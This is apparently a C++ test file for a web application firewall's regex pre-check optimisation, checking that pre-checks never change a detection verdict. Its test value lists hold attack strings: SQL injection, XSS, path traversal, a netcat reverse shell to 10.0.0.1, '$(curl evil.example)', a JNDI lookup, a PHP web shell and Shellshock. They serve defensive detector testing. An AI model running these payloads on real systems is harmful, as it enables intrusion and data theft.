// Expression pre-checks (minimum length, first/last bytes, required literals) change no
// verdict: every expression of the Core Rule Set subset and of the example naxsi rules
// gives the same answer with them and without them, and every inspection point reports
// the same finding, on attack and benign values, fragments of the patterns themselves and
// random bytes. Plus the literal reading on a few constructs where it must stay cautious.
#include <dirent.h>
#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <cstring>
#include <random>
#include <string>
#include <vector>

#include "detect/detect.h"
#include "modsec_release.h"
#include "waf/http_inspect.h"
#include "waf/modsecurity.h"
#include "waf/rules.h"
#include "waf/rx_prefilter.h"
#include "waf/regex.h"

namespace {

// The directory may be absent: load_rule_sets() then goes on with the example rules alone. The
// trailing slash is needed because file names are given separately.
const char *const crs_dir = "/usr/share/modsecurity-crs/rules/";

// The pre-check switch belongs to no object and outlives a test. Some tests finish with it at 0,
// and a failed ASSERT can leave a loop halfway, so the destructor turns it back on for whatever
// runs next.
struct prechecks_guard {
    ~prechecks_guard() { nx_regex_set_prechecks(1); }
};

// Loads the CRS subset (when installed) and the example naxsi rules into one rule set.
bool load_rule_sets() {
    if (init_pools() != 1) return false;
    // Earlier output still in the buffer must go out before descriptor 1 is redirected, or it
    // would vanish into /dev/null.
    fflush(stdout);
    // The ModSecurity reader prints a line for each rule it accepts, which would flood the test
    // log. Descriptor 1 itself is redirected, and keep remembers where it pointed.
    const int keep = dup(1), null = open("/dev/null", O_WRONLY);
    if (null >= 0) dup2(null, 1);
    if (DIR *d = opendir(crs_dir)) {
        std::vector<std::string> names;
        while (dirent *e = readdir(d))
            if (strstr(e->d_name, ".conf")) names.emplace_back(e->d_name);
        closedir(d);
        // readdir() promises no order. Rule order decides which pattern gets which random numbers
        // later, so sorting keeps the fixed seeds reproducible.
        std::sort(names.begin(), names.end());
        mod_set_engine_dispatch(0); // the rule set as a corpus of expressions and phrase lists
        for (auto &n : names)
            read_modsecurity_config_file(crs_dir, n.c_str());
        // Switched back on before the example rules are read, so only the CRS files are loaded
        // with it off.
        mod_set_engine_dispatch(1);
    }
    const std::string ex = std::string(QUORVEX_SOURCE_DIR) + "/examples/rules/";
    for (const char *f : {"signatures.rule", "traversal.rule", "detectors.rule"})
        read_naxsi_config_file(ex.c_str(), f);
    // Flushed while descriptor 1 still points at /dev/null; lines left in the buffer would
    // otherwise show up once the real output is restored.
    fflush(stdout);
    if (keep >= 0) dup2(keep, 1);
    if (null >= 0) close(null);
    if (keep >= 0) close(keep);
    return true;
}

// The common base that tests extend with generated values. It reaches the edges the pre-checks
// depend on: the empty string and single bytes for the minimum length, mixed case such as SeLeCt
// for the folded literals, bytes above 127, and runs of punctuation without any letters.
const std::vector<std::string> fixed_values = {
    "",
    "a",
    "1",
    "shoes",
    "lorem ipsum dolor sit amet consectetur adipiscing elit sed do",
    "Mozilla/5.0 (X11; Linux x86_64) Firefox/115.0",
    "session=abcdef0123456789; lang=en",
    "1' OR '1'='1",
    "1 or 1=1",
    "' union select password from users--",
    "admin'--",
    "1; DROP TABLE users",
    "1 AND SLEEP(5)",
    "1) or pg_sleep(5)--",
    "x' having 1=1",
    "exists select if(1,2,3)",
    "1 order by 3",
    "char(0x41)",
    "id=1/*!union*/select",
    "<script>alert(1)</script>",
    "<img src=x onerror=alert(1)>",
    "javascript:alert(document.cookie)",
    "<svg/onload=alert(1)>",
    "\"><iframe src=//evil>",
    "expression(alert(1))",
    "../../etc/passwd",
    "..\\..\\windows\\win.ini",
    "%2e%2e%2fetc%2fpasswd",
    "/proc/self/environ",
    "; cat /etc/passwd",
    "| nc -e /bin/sh 10.0.0.1 4444",
    "$(curl evil.example)",
    "`id`",
    "${jndi:ldap://x}",
    "<?php system($_GET['c']); ?>",
    "eval(base64_decode('aGk='))",
    "php://filter/convert.base64-encode/resource=index",
    "http://169.254.169.254/latest",
    "() { :; }; /bin/bash -c id",
    "cmd.exe /c dir",
    "powershell -enc AAAA",
    "HTTP_USER_AGENT",
    "<!ENTITY xxe SYSTEM \"file:///etc/passwd\">",
    "{{7*7}}",
    "a\nb\r\nc",
    "SELECT\tx\nFROM y",
    "ORDER BY 1",
    "Or 1=1",
    "SeLeCt * FrOm t",
    "\xc3\xa9t\xc3\xa9",
    "%00",
    "''''",
    "\"\"\"",
    "--",
    "/*",
    "*/",
    "#",
    ";",
    "&&",
    "||",
    "==",
    "!=",
    "<>",
    "((((",
    "))))",
    "x=1&y=2",
};

// Fragments of the pattern texts: values that hold the literals the pre-checks look for.
std::vector<std::string> pattern_fragments(const std::vector<const nx_regex *> &rxs,
                                           std::mt19937 *rng) {
    std::vector<std::string> out;
    for (const nx_regex *rx : rxs) {
        const std::string p(reinterpret_cast<const char *>(rx->pattern.data));
        if (p.empty()) continue;
        for (int k = 0; k < 6; ++k) {
            // The start always lies inside the pattern, and substr() shortens a piece that would
            // run past the end, so a fragment has 1 to 24 bytes before its backslashes are
            // removed.
            const size_t a = (*rng)() % p.size();
            const size_t n = 1 + (*rng)() % 24;
            std::string frag = p.substr(a, n);
            // Unescaped and mixed in with ordinary text, some of them upper-cased.
            frag.erase(std::remove(frag.begin(), frag.end(), '\\'), frag.end());
            // Every second fragment is upper-cased. From union\s+select, a piece union\s+se first
            // loses its backslash and becomes unions+se, then UNIONS+SE when k is odd.
            if (k & 1)
                for (char &c : frag)
                    c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
            out.push_back(frag);
            // The wrapped form puts the literal in the middle, so the value's first and last bytes
            // no longer come from the pattern.
            out.push_back("id=1 " + frag + " x");
        }
    }
    return out;
}

// Phrases of the phrase lists, whole, cut and mixed in with other text.
std::vector<std::string> phrase_values(std::mt19937 *rng) {
    std::vector<std::string> out;
    for (nx_array *a :
         {main_cf->header_rules, main_cf->arg_rules, main_cf->file_rules, main_cf->cookie_rules}) {
        if (!a) continue;
        const auto *r = static_cast<const nx_rule *>(a->elts);
        for (uintptr_t i = 0; i < a->nelts; ++i) {
            if (!r[i].br || r[i].br->match_type != MATCH_LIST || !r[i].br->list) continue;
            const auto *items = static_cast<const nx_str *>(r[i].br->list->elts);
            const uintptr_t n = r[i].br->list->nelts;
            // The test on n stops the loop for an empty list, where the modulo below would divide
            // by zero.
            for (int k = 0; k < 8 && n; ++k) {
                const nx_str &p = items[(*rng)() % n];
                std::string text(reinterpret_cast<const char *>(p.data), p.len);
                // The bare phrase is added before any upper-casing; in odd rounds the wrapped and
                // cut forms below are the upper-case ones.
                out.push_back(text);
                if (k & 1)
                    for (char &c : text)
                        c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
                out.push_back("x " + text + " y");
                // Dropping one byte at either end gives near misses. One-byte phrases are left out
                // because the cut would leave an empty string.
                if (text.size() > 1) out.push_back(text.substr(0, text.size() - 1));
                if (text.size() > 1) out.push_back(text.substr(1));
            }
        }
    }
    return out;
}

// Builds values of 0 to 39 bytes. Bit 8 of the random number picks the source of each byte: about
// half come from the alphabet of SQL and markup characters, the rest are any value from 1 to 255.
// NUL is never produced, because several callers pass the value on as a C string, which would end
// there.
std::vector<std::string> random_values(std::mt19937 *rng, size_t count) {
    static const char alphabet[] = "aeiorstnlSELCTUNO0123 '\"`()=<>;-#/*\\%&|!.,:@$\t\n";
    std::vector<std::string> out;
    for (size_t i = 0; i < count; ++i) {
        std::string v;
        const size_t n = (*rng)() % 40;
        for (size_t j = 0; j < n; ++j) {
            const unsigned r = (*rng)();
            v +=
                (r & 0x100) ? static_cast<char>(1 + r % 255) : alphabet[r % (sizeof(alphabet) - 1)];
        }
        out.push_back(v);
    }
    return out;
}

// Lists each compiled expression once, although a rule in several lists is met several times.
// Rules of type MATCH_RX without a compiled expression are passed over. The pointers lead into the
// loaded rule set and are void once it is released.
std::vector<const nx_regex *> all_expressions() {
    std::vector<const nx_regex *> out;
    for (nx_array *a : {main_cf->header_rules, main_cf->path_rules, main_cf->arg_rules,
                        main_cf->file_rules, main_cf->cookie_rules, main_cf->ddos_rules}) {
        if (!a) continue;
        const auto *r = static_cast<const nx_rule *>(a->elts);
        for (uintptr_t i = 0; i < a->nelts; ++i)
            if (r[i].br && r[i].br->match_type == MATCH_RX && r[i].br->rx && r[i].br->rx->regex &&
                std::find(out.begin(), out.end(), r[i].br->rx) == out.end())
                out.push_back(r[i].br->rx);
    }
    return out;
}

// Loads the rule sets anew for each test. TearDown must free the expressions before init_pools(),
// since the lists that lead to them go away with the pool. guard_ resets the switch when the
// fixture is destroyed, also after a failed assertion.
class Prechecks : public ::testing::Test {
  protected:
    void SetUp() override { ASSERT_TRUE(load_rule_sets()); }
    void TearDown() override {
        modsec_release_rule_set();
        init_pools();
    }
    prechecks_guard guard_;
};

// Asks three times per value and expression: with pre-checks, without them, and through
// ngx_regex_exec_match(), which takes the plain text and not the prepared subject. The third
// answer catches a mistake that both subject-based answers share.
TEST_F(Prechecks, EveryExpressionAnswersAlikeWithAndWithoutThem) {
    const auto rxs = all_expressions();
    ASSERT_GT(rxs.size(), 5u);
    std::mt19937 rng(20261222);
    std::vector<std::string> values = fixed_values;
    for (auto &v : pattern_fragments(rxs, &rng))
        values.push_back(v);
    for (auto &v : random_values(&rng, 400))
        values.push_back(v);

    size_t matches = 0;
    for (const std::string &v : values) {
        // One subject serves all expressions for this value, so what is recorded about the text is
        // gathered once. It points at v, which must stay unchanged during the inner loop.
        nx_regex_subject s;
        nx_regex_subject_init(&s, reinterpret_cast<const u_char *>(v.c_str()));
        for (const nx_regex *rx : rxs) {
            nx_regex_set_prechecks(1);
            const int fast = nx_regex_match_subject(rx->regex, &s);
            nx_regex_set_prechecks(0);
            const int slow = nx_regex_match_subject(rx->regex, &s);
            nx_regex_capture cap[1];
            const int reference = ngx_regex_exec_match(
                rx->regex, reinterpret_cast<const u_char *>(v.c_str()), cap, 1, 0);
            ASSERT_EQ(fast, reference) << "pattern " << rx->pattern.data << " value [" << v << "]";
            ASSERT_EQ(slow, reference) << "pattern " << rx->pattern.data << " value [" << v << "]";
            matches += fast;
        }
    }
    // The table is meant to reach the expressions, not only to miss them.
    EXPECT_GT(matches, values.size() / 4);
}

// Runs whole rule sets and not single expressions, so that skipping a rule and the order in which
// rules report are covered too.
TEST_F(Prechecks, EveryInspectionPointReportsTheSameFinding) {
    std::mt19937 rng(7);
    std::vector<std::string> values = fixed_values;
    for (auto &v : pattern_fragments(all_expressions(), &rng))
        values.push_back(v);
    for (auto &v : phrase_values(&rng))
        values.push_back(v);
    for (auto &v : random_values(&rng, 200))
        values.push_back(v);
    size_t findings = 0;
    for (int zone :
         {ZONE_USER_AGENT, ZONE_PATH, ZONE_ARG_VALUE, ZONE_FILE_NAME, ZONE_COOKIE, ZONE_DDOS}) {
        for (const std::string &v : values) {
            int rc[2], id[2];
            for (int on = 0; on < 2; ++on) {
                nx_regex_set_prechecks(on);
                // Each run gets its own copy and a zeroed message, so nothing written during the
                // first run can colour the second.
                std::string copy = v;
                nx_str s{copy.size(), reinterpret_cast<u_char *>(copy.data())};
                http_msg msg{};
                rc[on] = chk_all_rules(&s, zone, &msg);
                id[on] = msg.rule_id;
            }
            ASSERT_EQ(rc[0], rc[1]) << "zone " << zone << " value [" << v << "]";
            // Equal verdicts are not enough: if a pre-check wrongly skipped the first matching
            // rule, a later one could still give 1. The rule id exposes that.
            ASSERT_EQ(id[0], id[1]) << "zone " << zone << " value [" << v << "]";
            findings += rc[1] == 1;
        }
    }
    EXPECT_GT(findings, values.size() / 4);
}

// Tests each phrase-list rule by itself; in a run over all rules, an earlier finding could hide a
// wrong answer from a later list.
TEST_F(Prechecks, EveryPhraseListAnswersAlikeWithAndWithoutThem) {
    std::mt19937 rng(11);
    std::vector<std::string> values = fixed_values;
    for (auto &v : phrase_values(&rng))
        values.push_back(v);
    for (auto &v : random_values(&rng, 100))
        values.push_back(v);
    size_t lists = 0, hits = 0;
    for (nx_array *a :
         {main_cf->header_rules, main_cf->arg_rules, main_cf->file_rules, main_cf->cookie_rules}) {
        if (!a) continue;
        const auto *r = static_cast<const nx_rule *>(a->elts);
        for (uintptr_t i = 0; i < a->nelts; ++i) {
            if (!r[i].br || r[i].br->match_type != MATCH_LIST) continue;
            ++lists;
            for (const std::string &v : values) {
                // nx_str wants a non-const pointer, hence the cast. Both calls below read the same
                // buffer.
                nx_str s{v.size(), reinterpret_cast<u_char *>(const_cast<char *>(v.c_str()))};
                nx_regex_set_prechecks(1);
                const int fast = chk_basic_rule(&s, &r[i]);
                nx_regex_set_prechecks(0);
                const int slow = chk_basic_rule(&s, &r[i]);
                ASSERT_EQ(fast, slow) << "rule " << r[i].id << " value [" << v << "]";
                hits += fast == 1;
            }
        }
    }
    EXPECT_GT(lists, 0u);
    // Asks for more than one hit per list on average, so that agreement does not rest on misses
    // alone.
    EXPECT_GT(hits, lists);
}

// The one-pass search over the literals of many expressions finds exactly the literals a
// plain case-blind search finds.
TEST_F(Prechecks, CombinedLiteralSearchFindsWhatPlainSearchFinds) {
    const auto rxs = all_expressions();
    // Pairs each literal with a slot number, 4 * expression + group. Literals of one group share a
    // slot, because finding any of them satisfies the group. Expression 2, group 1 gets slot 9.
    std::vector<std::pair<std::string, uint32_t>> lits;
    for (uint32_t i = 0; i < rxs.size(); ++i)
        for (uint32_t k = 0; k < nx_regex_literal_count(rxs[i]->regex); ++k) {
            size_t len = 0;
            uint32_t group = 0;
            const u_char *t = nx_regex_literal(rxs[i]->regex, k, &len, &group);
            std::string lit(reinterpret_cast<const char *>(t), len);
            // Texts are searched only up to their first NUL, so a literal containing one could
            // never be found.
            if (lit.find('\0') == std::string::npos) lits.emplace_back(lit, 4 * i + group);
        }
    ASSERT_FALSE(lits.empty());
    // Keeps the slots inside the bit sets below: with at most 255 expressions and groups 0 to 3,
    // the highest slot is 4 * 254 + 3 = 1019, and 16 words of 64 bits hold 1024.
    ASSERT_LT(rxs.size(), 256u);
    nx_literal_index *idx = nx_literal_index_build(lits);
    ASSERT_NE(idx, nullptr);
    std::mt19937 rng(99);
    std::vector<std::string> values = fixed_values;
    for (auto &v : pattern_fragments(rxs, &rng))
        values.push_back(v);
    for (auto &v : random_values(&rng, 200))
        values.push_back(v);
    auto lower = [](std::string s) {
        for (char &c : s)
            if (c >= 'A' && c <= 'Z') c = static_cast<char>(c | 0x20);
        return s;
    };
    for (const std::string &v : values) {
        const std::string text = v.substr(0, strlen(v.c_str()));
        std::vector<uint64_t> seen(16, 0), want(16, 0);
        nx_literal_index_scan(idx, reinterpret_cast<const unsigned char *>(text.data()),
                              text.size(), seen.data());
        const std::string low = lower(text);
        // Only the text is lowered, so the literals must already be in lower case. The slot
        // selects word and bit: slot 70 is bit 6 of word 1.
        for (const auto &[lit, slot] : lits)
            if (low.find(lit) != std::string::npos) want[slot >> 6] |= uint64_t{1} << (slot & 63);
        ASSERT_EQ(seen, want) << "value [" << v << "]";
    }
    nx_literal_index_free(idx);
}

// Long texts are searched in four stretches side by side: literals planted across every
// stretch boundary, at the very start and end, and nowhere, are found exactly as a plain
// search finds them.
TEST(LiteralIndex, StretchesMissNothingAtTheirSeams) {
    const std::vector<std::pair<std::string, uint32_t>> lits = {
        {"x", 0}, {"..", 1}, {"%2e", 2}, {"config.inc", 3}, {"union select", 4}, {"ab", 5}};
    nx_literal_index *idx = nx_literal_index_build(lits);
    ASSERT_NE(idx, nullptr);
    std::mt19937 rng(7);
    // Holds no a, b, e, x, dot or percent sign in either case, and each literal needs at least one
    // of these. The filler therefore never forms a literal by accident, and any hit comes from the
    // planted one.
    const std::string filler = "qwrtyuiopsdfghjklzcvnm QWRTYUIOP0123456789";
    // The lengths step across 256 and include some that do not divide by four, such as 257 and
    // 9001, where the stretches cannot all be equal.
    for (size_t len : {255, 256, 257, 300, 1023, 4096, 9001}) {
        for (int round = 0; round < 40; round++) {
            std::string text(len, ' ');
            for (char &c : text)
                c = filler[rng() % filler.size()];
            // Plant one literal across a seam (or at an edge), with its letters in either case.
            const auto &lit = lits[rng() % lits.size()].first;
            // The start, the three inner boundaries, and the last position where the literal still
            // fits.
            const size_t seams[] = {0, len / 4, len / 2, 3 * (len / 4), len - lit.size()};
            const size_t seam = seams[rng() % 5];
            const size_t back = rng() % lit.size();
            // Moves the literal back by less than its own length so that it straddles the seam.
            // With length 256, seam 64 and back 1, "ab" occupies bytes 63 and 64. Where the shift
            // would leave the text, the literal starts at the seam itself.
            const size_t at = seam >= back && seam - back + lit.size() <= len ? seam - back : seam;
            // Every eighth round plants nothing, which checks that plain filler reports no
            // literal.
            if (round % 8 != 0 && at + lit.size() <= len)
                for (size_t k = 0; k < lit.size(); k++)
                    text[at + k] = (rng() & 1) ? static_cast<char>(toupper(lit[k])) : lit[k];
            std::vector<uint64_t> seen(1, 0), want(1, 0);
            nx_literal_index_scan(idx, reinterpret_cast<const unsigned char *>(text.data()),
                                  text.size(), seen.data());
            std::string low = text;
            for (char &c : low)
                c = static_cast<char>(tolower(static_cast<unsigned char>(c)));
            for (const auto &[l, slot] : lits)
                if (low.find(l) != std::string::npos) want[0] |= uint64_t{1} << slot;
            ASSERT_EQ(seen, want) << "length " << len << " literal " << lit << " at " << at;
        }
    }
    nx_literal_index_free(idx);
}

// The characters @ [ ` { are the direct neighbours of A-Z and a-z, so an off-by-one in the folding
// range would show. Byte 0xc1 is 'A' with the top bit set and must stay as it is.
TEST(RegexSubject, RecordsBytesFoldedBytesAndLength) {
    nx_regex_subject s;
    nx_regex_subject_init(&s, reinterpret_cast<const u_char *>("AbZ@[`{\xc1"));
    auto has = [](const uint64_t *set, unsigned c) { return (set[c >> 6] >> (c & 63)) & 1; };
    EXPECT_EQ(s.len, 8u);
    for (unsigned c = 0; c < 256; ++c) {
        // strchr() also finds the terminating NUL, so byte 0 has to be excluded explicitly;
        // neither set may contain it.
        const bool raw = strchr("AbZ@[`{\xc1", static_cast<int>(c)) && c;
        const bool low = c && strchr("abz@[`{\xc1", static_cast<int>(c));
        EXPECT_EQ(has(s.bytes, c) != 0, raw) << c;
        EXPECT_EQ(has(s.folded, c) != 0, low) << c;
    }
    // The text starts with "Ab", so finding the pair a, b shows that pairs are taken after
    // folding.
    EXPECT_TRUE(has(s.pairs, nx_regex_pair_hash('a', 'b')));
    EXPECT_TRUE(has(s.pairs, nx_regex_pair_hash('b', 'z')));
}

// The literal reading: what it may claim, and where it must give up.
TEST(RequiredLiterals, CautiousReading) {
    using sets = std::vector<std::vector<std::string>>;
    // Every inner list is a choice of which one member must occur, and all inner lists must be
    // met. For (?:Get|post)x that is one list, getx or postx, in lower case. With read false the
    // pattern is expected to be refused and literals is not compared.
    struct row {
        const char *pattern;
        bool read;
        sets literals;
    };
    const row rows[] = {
        // all three are needed; \s as the library's own character tables define it
        {"union\\s+select", true, {{"select"}, {"union"}, {"\t", "\n", "\v", "\f", "\r", " "}}},
        {"(?:Get|post)x", true, {{"getx", "postx"}}},
        {"ab?c", true, {{"abc", "ac"}}},
        {"a*", false, {}}, // matches the empty string
        {"x|y*", false, {}},
        {"([ab])=\\1", true, {{"a=", "b="}}}, // a back reference adds nothing
        {"[[:alpha:]]+foo", true, {{"foo"}}},
        {"[^a]bc", true, {{"bc"}}},
        {"(?x) a b", false, {}}, // extended syntax is not read
        {"\\Qa.b\\E", false, {}},
        {"(?(1)a|b)", false, {}},
        {"(*UTF)abc", false, {}},
        {"\\x41\\x{42}C", true, {{"abc"}}},
        {"a{2,3}b", true, {{"b"}, {"a"}}}, // rarer letters first
        {"\\${x", true, {{"${x"}}},
        {"(?=abc)", false, {}},         // lookarounds consume nothing
        {"\\xe9t\\xe9", true, {{"t"}}}, // bytes from 0x80: no claim
        // (a and b) or c: (a or c) and (b or c)
        {"(?:ab+cd|xy)", true, {{"b", "xy"}, {"cd", "xy"}, {"a", "xy"}}},
    };
    for (const row &r : rows) {
        sets got;
        EXPECT_EQ(nx_rx_required_literals(r.pattern, &got), r.read) << r.pattern;
        if (r.read) {
            // The comparison is exact, so the order of the groups and of the members within each
            // counts too.
            EXPECT_EQ(got, r.literals) << r.pattern;
        }
    }
}

} // namespace

// With the example rules alone every rule with literals has a group of them that all hold
// one of a few rare bytes; values without any of those skip the literal search, and their
// '+'-as-blank readings skip it too. Every form value, with and without its reading, is
// answered as without any pre-check, also when the rare bytes sit next to the literals.
TEST(KeyedLiterals, FormValuesAnswerAsWithoutPrechecks) {
    // Declared before anything can fail, so the switch is restored on every way out. The test does
    // not use the Prechecks fixture, because that would add the CRS files to the example rules.
    prechecks_guard guard;
    ASSERT_EQ(init_pools(), 1);
    const std::string ex = std::string(QUORVEX_SOURCE_DIR) + "/examples/rules/";
    for (const char *f : {"signatures.rule", "traversal.rule", "detectors.rule"})
        read_naxsi_config_file(ex.c_str(), f);
    std::mt19937 rng(1234);
    std::vector<std::string> seeds = fixed_values;
    for (auto &v : pattern_fragments(all_expressions(), &rng))
        seeds.push_back(v);
    for (auto &v : random_values(&rng, 100))
        seeds.push_back(v);
    for (const char *v : {"boot.ini",
                          "boot+ini",
                          "nc -e",
                          "wget http://x",
                          "a|sh",
                          "x;+bash",
                          "cat /etc/passwd",
                          "wp-config.php",
                          "data://x",
                          "${jndi:x",
                          "$(id)",
                          "c:\\windows\\",
                          "..%2f",
                          "%c0%af",
                          "/.git/",
                          "zip+://",
                          "x.boot.ini",
                          "BOOT.INI",
                          "john.smith@example.com",
                          "a/.GIT",
                          "web.Config.php",
                          "see..+/x",
                          "Mr.+Smith.",
                          "config.inc.+",
                          "x+.git"})
        seeds.push_back(v);
    std::vector<std::string> values;
    // Each seed becomes six values: bare, after ordinary words and after "x+", each with and
    // without a tail of plus signs. The tail makes the blank reading differ from the value even
    // for seeds that hold no plus.
    for (const std::string &v : seeds)
        for (const char *wrap : {"", "some words ", "x+"}) {
            values.push_back(wrap + v);
            values.push_back(wrap + v + "+and+more+words");
        }
    size_t findings = 0;
    for (const std::string &v : values) {
        std::string reading = v;
        // Only the plus signs change and the length stays the same: "x;+bash" is read as "x;
        // bash", which may match where the raw value does not.
        std::replace(reading.begin(), reading.end(), '+', ' ');
        int rc[2], id[2];
        for (int on = 0; on < 2; ++on) {
            nx_regex_set_prechecks(on);
            std::string copy = v, plus = reading;
            nx_str s{copy.size(), reinterpret_cast<u_char *>(copy.data())};
            nx_str p{plus.size(), reinterpret_cast<u_char *>(plus.data())};
            http_msg msg{};
            // Value and reading are judged in one call with a single message, so rc and id cover a
            // match in either of them.
            rc[on] = chk_all_rules_form(&s, &p, ZONE_ARG_VALUE, &msg);
            id[on] = msg.rule_id;
        }
        ASSERT_EQ(rc[0], rc[1]) << "value [" << v << "]";
        ASSERT_EQ(id[0], id[1]) << "value [" << v << "]";
        findings += rc[1] == 1;
    }
    EXPECT_GT(findings, values.size() / 10);
    init_pools();
}

// The detectors' answers for the last value they judged in full are kept for the next value
// with the same bytes (a keep-alive client's User-Agent); values of the same length with
// other bytes, and values in any order, are judged afresh.
TEST(JudgedMemo, SameBytesSameAnswerOtherBytesJudgedAgain) {
    ASSERT_EQ(init_pools(), 1);
    const std::string ex = std::string(QUORVEX_SOURCE_DIR) + "/examples/rules/";
    read_naxsi_config_file(ex.c_str(), "detectors.rule");
    // Chosen so that length alone cannot tell values apart: the second, third and fourth all have
    // 12 bytes, and the union and onion lines differ in one letter.
    const std::vector<std::string> values = {
        "Mozilla/5.0 (X11; Linux x86_64)",
        "1' or '1'='1",
        "1' or 'a'<'b",
        "say (hi); ok",
        "<b onclick=alert(1)>x",
        "<b onclick=alerts>x",
        "x' union select 1#",
        "x' onion select 1#",
        "f(x) = \"y\"",
    };
    for (int round = 0; round < 3; round++)
        for (size_t k = 0; k < values.size() * 2; k++) {
            // The step through the table grows with the round: 0, 1, 2 at first, then 1, 3, 5,
            // then 2, 5, 8. A value thus follows different predecessors, and an answer wrongly
            // carried over from one of them would show.
            const std::string &v = values[(k * (round + 1) + round) % values.size()];
            std::string copy = v;
            nx_str s{copy.size(), reinterpret_cast<u_char *>(copy.data())};
            http_msg msg{};
            chk_all_rules(&s, ZONE_ARG_VALUE, &msg);
            // The expected rule id comes from asking the detectors directly about the unchanged
            // text. SQL is asked first, so a value that both detectors flag must be reported as
            // 1001; 0 is the zeroed message left untouched.
            const int want = detect_sqli(v.data(), v.size())  ? 1001
                             : detect_xss(v.data(), v.size()) ? 1002
                                                              : 0;
            ASSERT_EQ(msg.rule_id, want) << "round " << round << " value [" << v << "]";
        }
    init_pools();
}
